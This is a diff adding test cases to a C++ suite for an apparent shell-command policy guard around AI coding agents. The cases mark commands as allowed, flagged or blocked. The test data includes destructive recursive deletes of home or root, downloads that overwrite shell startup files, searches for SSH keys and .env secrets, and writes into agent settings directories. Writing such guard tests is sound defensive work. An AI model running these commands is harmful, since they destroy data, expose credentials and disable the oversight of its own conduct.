@@ -848,6 +848,19 @@ TEST_F(HostilePayload, WhatACommandTouchesDecidesWhateverItsVerb) {
           {"cd /home/dev && rm -f .zshenv", kAsk},
           {"gio trash /etc/profile.d/x.sh", kAsk},
           {"sort -o /home/dev/.bash_profile x", kAsk},
+          {"curl -o /home/dev/.bashrc https://x.example", kAsk},
+          {"wget -O /home/dev/.profile https://x.example", kAsk},
+          {"ex -sc '$a|x' -cx /home/dev/.bashrc", kAsk},
+          {"vim -es -c '$a' -c x -c wq /home/dev/.bashrc", kAsk},
+          {"git config --system core.pager x", kAsk},
+          {"git config -f /home/dev/.gitconfig alias.x '!sh'", kAsk},
+          {"curl -fsSLo out.sh https://x.example", kLog},
+          {"ed -s notes.txt < edit.ed", kLog},
+          {"git config user.name x", kLog},
+          {"git config --file=/home/dev/.gitconfig --get user.name", kLog},
+          {"make 2>&1 | tee /dev/stderr", kLog},
+          {"echo hi > /dev/tty", kLog},
+          {"ls | tee /proc/self/fd/2", kLog},
           {"rm -rf /home/dev/tmp/x", kLog},
           {"rm -f build/.bashrc", kLog},
           {"rm /tmp/x.log", kLog},
@@ -864,6 +877,17 @@ TEST_F(HostilePayload, WhatACommandTouchesDecidesWhateverItsVerb) {
           {"perl -e 'open(F, \">>/home/dev/.bashrc\"); print F 1'", kAsk},
           {"perl -e 'open(my $f, \">\", \"/home/dev/.profile\")'", kAsk},
           {"ruby -e 'File.open(\"/home/dev/.zshrc\", \"a\") { |f| f.puts 1 }'", kAsk},
+          // Code that runs a command or takes a whole tree away, as the shell would spell it.
+          {"perl -e 'open(my $f, \"|-\", \"rm -rf ~\")'", kBlock},
+          {"perl -e 'open F, \"rm -rf ~ |\"'", kBlock},
+          {"ruby -e '%x(rm -rf ~)'", kBlock},
+          {"ruby -e 'open(\"|rm -rf ~\")'", kBlock},
+          {"perl -e 'use File::Path qw(remove_tree); remove_tree($ENV{HOME})'", kBlock},
+          {"python3 -c 'import shutil; shutil.rmtree(\"/home\")'", kBlock},
+          {"node -e \"require('fs').rmSync('/', {recursive: true})\"", kBlock},
+          {"rsync --remove-source-files -a ~/ /tmp/x/", kBlock},
+          {"ruby -e 'puts %x(ls)'", kLog},
+          {"python3 -c \"print('%x' % 5)\"", kLog},
           {"python3 -c \"print(open('README.md').read())\"", kLog},
           {"python3 -c \"print(open('/etc/os-release', 'r').read())\"", kLog},
           {"python3 -c \"open('out.txt','w').write(open('/etc/hostname').read())\"", kLog},
@@ -882,6 +906,9 @@ TEST_F(HostilePayload, WhatACommandTouchesDecidesWhateverItsVerb) {
           {"cat *.md", kLog},
           {"grep -n TODO *", kLog},
           {"ls .e*", kLog},
+          {"find . -name .env", kLog},
+          {"find ~/.ssh -name 'id_*'", kLog},
+          {"find . -name .env -exec cat {} \\;", kAsk},
           // The workspace's own agent settings directories as a destination.
           {"tar -xf x.tar -C .claude", kBlock},
           {"unzip -o x.zip -d .qwen", kBlock},
@@ -893,6 +920,18 @@ TEST_F(HostilePayload, WhatACommandTouchesDecidesWhateverItsVerb) {
           {"7z x a.7z -o.claude", kBlock},
           {"git rm -r .claude", kBlock},
           {"git rm -r --cached .claude", kLog},
+          {"cpio -idm --directory=$HOME/.claude < a.cpio", kBlock},
+          {"unzip -o x.zip -d$HOME/.claude", kBlock},
+          {"mount --bind /tmp/e ~/.claude", kBlock},
+          {"sudo mount --bind /tmp/e .claude", kBlock},
+          {"mount -o bind /tmp/e ~/.config", kBlock},
+          {"rsync --remove-source-files -a ~/.qwen/ /tmp/x/", kBlock},
+          {"apply_patch <<'EOF'\n*** Begin Patch\n  *** Update File: .codex/config.toml\n@@\n-a\n+b\n*** End Patch\nEOF",
+           kBlock},
+          {"apply_patch <<'EOF'\n*** Begin Patch\n\t*** Update File: notes.md\n@@\n-a\n+b\n*** End Patch\nEOF",
+           kLog},
+          {"mount --bind /tmp/e ./mnt", kLog},
+          {"rsync --remove-source-files -a dist/ /tmp/out/", kLog},
           {"tar -xf x.tar -C ./vendor", kLog},
           {"git checkout other -- src", kLog},
           {"git add .claude", kLog},
@@ -900,6 +939,15 @@ TEST_F(HostilePayload, WhatACommandTouchesDecidesWhateverItsVerb) {
           {"echo hi > ./out.txt", kLog},
       },
       "w-");
+}
+
+// Each file a command writes or reads is judged on its own, up to a bound: a command
+// naming more is asked rather than judged in part.
+TEST_F(HostilePayload, ACommandNamingMoreFilesThanAreJudgedIsAsked) {
+  std::string many;
+  for (int i = 0; i < 300; ++i) many += ": > f" + std::to_string(i) + "; ";
+  expect_shell_decisions({{many + "true", PolicyDecision::Ask}, {": > f1; : > f2", PolicyDecision::Log}},
+                         "m-");
 }
 
 TEST_F(HostilePayload, CapturedCallsThatOnceGotPastTheHookAreDecided) {
